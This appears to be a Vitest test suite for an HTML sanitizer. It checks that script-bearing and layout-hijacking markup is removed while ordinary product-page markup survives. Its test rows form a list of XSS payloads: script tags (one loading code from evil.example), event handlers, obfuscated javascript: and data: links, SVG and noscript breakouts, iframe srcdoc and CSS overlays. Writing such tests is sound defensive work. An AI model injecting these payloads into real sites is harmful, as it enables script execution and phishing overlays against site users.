/*
 * Passes unwanted and ordinary markup through sanitizeHtml and parses the result again, so most
 * checks look at the elements and attributes a browser would build and not at the raw string. For
 * unwanted markup, dangerIn has to find nothing in the result while textOf still finds the
 * readable text. The later cases pin the other side: the text styles, links, pictures and tables
 * that must survive, the attributes that are added, and the empty result for values that are not
 * text.
 */
import { describe, expect, it } from 'vitest'
import { sanitizeHtml } from './sanitize-html'

/**
 * Lower case, to match the tag names as dangerIn compares them. An element listed here counts as a
 * finding by its mere presence, whatever attributes it has.
 */
const RUNNABLE = ['script', 'iframe', 'frame', 'frameset', 'object', 'embed', 'form', 'input', 'button', 'textarea', 'select', 'svg', 'math', 'style', 'meta', 'link', 'base', 'template', 'video', 'audio']
/**
 * A property has to stand at the start or after a semicolon and run right up to its colon. So
 * left:0 matches, but margin-left:0 and background-color:red do not.
 */
const POSITIONING = /(?:^|;)\s*(?:position|top|left|right|bottom|z-index|transform|display|float|background(?:-image)?|behavior)\s*:/i

/** Everything in sanitized markup that could run, frame, submit, navigate or move content. */
function dangerIn(html: string): string[] {
  // The markup is read by the browser's own parser, so broken or nested tags are judged by the
  // elements they turn into.
  const box = document.createElement('div')
  box.innerHTML = html
  const found: string[] = []
  for (const el of box.querySelectorAll('*')) {
    const tag = el.tagName.toLowerCase()
    if (RUNNABLE.includes(tag)) found.push(`<${tag}>`)
    for (const attr of el.attributes) {
      const name = attr.name.toLowerCase()
      // The on prefix covers event attributes without a list of them. class and id count as
      // findings too, because they could pick up the app's own styles or be taken for its
      // elements.
      if (name.startsWith('on') || name === 'srcdoc' || name === 'formaction' || name === 'action' || name === 'class' || name === 'id') found.push(`${tag}[${name}]`)
      // An address is a finding when it starts with a scheme other than http or https:
      // data:text/html is reported, while /x has no scheme and passes.
      if ((name === 'href' || name === 'src') && /^\s*[a-z][a-z0-9+.-]*:/i.test(attr.value) && !/^\s*https?:/i.test(attr.value)) found.push(`${tag}[${name}=${attr.value}]`)
      // The -\d part catches negative lengths such as margin-top:-500px. A property name like
      // text-indent passes, as a letter follows its hyphen.
      if (name === 'style' && (POSITIONING.test(attr.value) || /url\(|expression|javascript|-\d/i.test(attr.value))) found.push(`${tag}[style=${attr.value}]`)
    }
  }
  return found
}

/**
 * Runs of white space become one blank, so line breaks or gaps left by removed elements do not
 * affect the comparison.
 */
function textOf(html: string): string {
  const box = document.createElement('div')
  box.innerHTML = html
  return (box.textContent ?? '').replace(/\s+/g, ' ').trim()
}

/**
 * Nothing reads this flag back; the cases are judged by the markup that remains, not by whether
 * the script ran.
 */
const TRAP = 'window.__pwned=1'

describe('sanitizeHtml', () => {
  // Each row holds a description, the markup and a text that must survive. That text can be just
  // part of what is left: the form row asks for the paragraph and leaves the button's label open.
  it.each([
    ['a script tag', `<p>公告正文</p><script>${TRAP}</script>`, '公告正文'],
    ['an uppercase, split script', `<p>正文</p><SCRIPT SRC=//evil.example/x.js></SCRIPT><scr<script>ipt>${TRAP}</script>`, '正文'],
    ['an event attribute on a picture', `<img src="x" onerror="${TRAP}"><p>图片说明</p>`, '图片说明'],
    ['event attributes on text', `<p onclick="${TRAP}" onmouseover="${TRAP}">点我</p>`, '点我'],
    ['a javascript: link', `<a href="javascript:${TRAP}">查看详情</a>`, '查看详情'],
    ['an entity-encoded javascript: link', `<a href="&#106;&#97;vascript&#58;${TRAP}">详情</a>`, '详情'],
    ['a javascript: link hidden by tabs and case', `<a href=" JaVa\tScRiPt:${TRAP}">详情</a>`, '详情'],
    ['a data: link', `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">打开</a>`, '打开'],
    ['a data: picture', `<img src="data:image/svg+xml,<svg onload='${TRAP}'/>"><p>文字</p>`, '文字'],
    ['a vbscript: link', `<a href="vbscript:msgbox(1)">旧链接</a>`, '旧链接'],
    ['an SVG with onload', `<svg onload="${TRAP}"><text>svg文字</text></svg><p>后文</p>`, '后文'],
    ['an SVG carrying a script', `<svg><script>${TRAP}</script></svg><p>后文</p>`, '后文'],
    ['an SVG animation that rewrites a link', `<svg><a><animate attributeName="href" values="javascript:${TRAP}"/><text>x</text></a></svg><p>后文</p>`, '后文'],
    ['a math element wrapping markup', `<math><mi xlink:href="javascript:${TRAP}">m</mi></math><p>后文</p>`, '后文'],
    ['an iframe', `<iframe src="https://evil.example"></iframe><p>正文</p>`, '正文'],
    ['an iframe with srcdoc', `<iframe srcdoc="<script>${TRAP}</script>"></iframe><p>正文</p>`, '正文'],
    ['an object and an embed', `<object data="javascript:${TRAP}"></object><embed src="javascript:${TRAP}"><p>正文</p>`, '正文'],
    ['a form with a javascript: action', `<form action="javascript:${TRAP}"><p>填写</p><input name="q" onfocus="${TRAP}" autofocus><button formaction="javascript:${TRAP}">提交</button></form>`, '填写'],
    ['a meta refresh', `<meta http-equiv="refresh" content="0;url=javascript:${TRAP}"><p>正文</p>`, '正文'],
    ['a base address', `<base href="https://evil.example/"><a href="/x">相对链接</a>`, '相对链接'],
    ['a style sheet', `<style>body{display:none}</style><p>正文</p>`, '正文'],
    ['a noscript breakout', `<noscript><p title="</noscript><img src=x onerror=${TRAP}>">x</p></noscript><p>正文</p>`, '正文'],
    ['a details element that toggles', `<details open ontoggle="${TRAP}"><summary>摘要</summary></details>`, '摘要'],
    ['a class and id that reach the app', `<div class="shell-splash" id="vantori-app">正文</div>`, '正文'],
  ])('removes %s and keeps the text', (_name, html, text) => {
    const clean = sanitizeHtml(html)
    // Compared with an empty list and not by length, so a failing case prints the elements and
    // attributes that were found.
    expect(dangerIn(clean)).toEqual([])
    expect(textOf(clean)).toContain(text)
  })

  // Each style mixes declarations that must go with a single one that must stay. The !important
  // row shows that such a declaration is dropped whole: color:red does not come back without its
  // flag.
  it.each([
    ['a full-window overlay', 'position:fixed;top:0;left:0;width:100%;z-index:9999', 'width: 100%'],
    ['a transform and display trick', 'display:block;transform:translateY(-500px);color:#f23e37', 'color: #f23e37'],
    ['a picture pulled in by url()', 'background:url(https://evil.example/x.png);background-image:url(x);font-size:14px', 'font-size: 14px'],
    ['an old expression()', 'width:expression(alert(1));text-align:center', 'text-align: center'],
    ['a negative margin that moves content over the header', 'margin-top:-500px;margin-bottom:10px', 'margin-bottom: 10px'],
    ['escapes and comments that hide a property', 'posi\\tion:fixed;po/**/sition:absolute;color:red', 'color: red'],
    ['an !important override', 'color:red !important;font-weight:bold', 'font-weight: bold'],
  ])('keeps only text styles from %s', (_name, style, kept) => {
    const clean = sanitizeHtml(`<p style="${style}">正文</p>`)
    expect(dangerIn(clean)).toEqual([])
    const p = new DOMParser().parseFromString(clean, 'text/html').querySelector('p')!
    // An exact match, so one more surviving declaration fails the case. It also pins the written
    // form, with a blank after the colon and no closing semicolon.
    expect(p.getAttribute('style')).toBe(kept)
    expect(p.textContent).toBe('正文')
  })

  // The counterpart of the cases above: a sanitizer that removed too much would pass those and
  // fail here.
  it('keeps the ordinary markup of a product text', () => {
    const html =
      '<h2>商品详情</h2><p style="text-indent:2em;line-height:1.8;color:rgb(51, 51, 51)">纯棉<strong>面料</strong></p>' +
      '<ul><li>尺码 M</li></ul><table><tbody><tr><td colspan="2">规格</td></tr></tbody></table>' +
      '<img src="https://img.example/a.jpg" alt="细节" width="750"><a href="/static/doc.html">说明</a>'
    const doc = new DOMParser().parseFromString(sanitizeHtml(html), 'text/html')
    // Several declarations keep their order and are joined by a semicolon and a blank; the commas
    // inside rgb() must not split the value.
    expect(doc.querySelector('p')!.getAttribute('style')).toBe('text-indent: 2em; line-height: 1.8; color: rgb(51, 51, 51)')
    expect(doc.querySelector('strong')!.textContent).toBe('面料')
    expect(doc.querySelector('td')!.getAttribute('colspan')).toBe('2')
    const img = doc.querySelector('img')!
    // The source has no loading attribute, so lazy is added by the sanitizer; the width is not
    // checked here.
    expect([img.getAttribute('src'), img.getAttribute('alt'), img.getAttribute('loading')]).toEqual(['https://img.example/a.jpg', '细节', 'lazy'])
    const link = doc.querySelector('a')!
    // target and rel are added as well. The address stays relative because getAttribute returns
    // the text as written, while the href property would resolve it.
    expect([link.getAttribute('href'), link.getAttribute('target'), link.getAttribute('rel')]).toEqual(['/static/doc.html', '_blank', 'noopener noreferrer nofollow'])
  })

  // The second call passes no options and so pins the default: pictures are lazy unless lazyImages
  // is false.
  it('leaves pictures eager when asked to', () => {
    expect(sanitizeHtml('<img src="/a.png">', { lazyImages: false })).not.toContain('loading')
    expect(sanitizeHtml('<img src="/a.png">')).toContain('loading="lazy"')
  })

  // Values that are not strings are not converted: 42 gives an empty text and not "42", and null
  // must not throw.
  it.each([[null], [undefined], [42], [{}], ['']])('gives an empty text for %s', (value) => {
    expect(sanitizeHtml(value)).toBe('')
  })
})
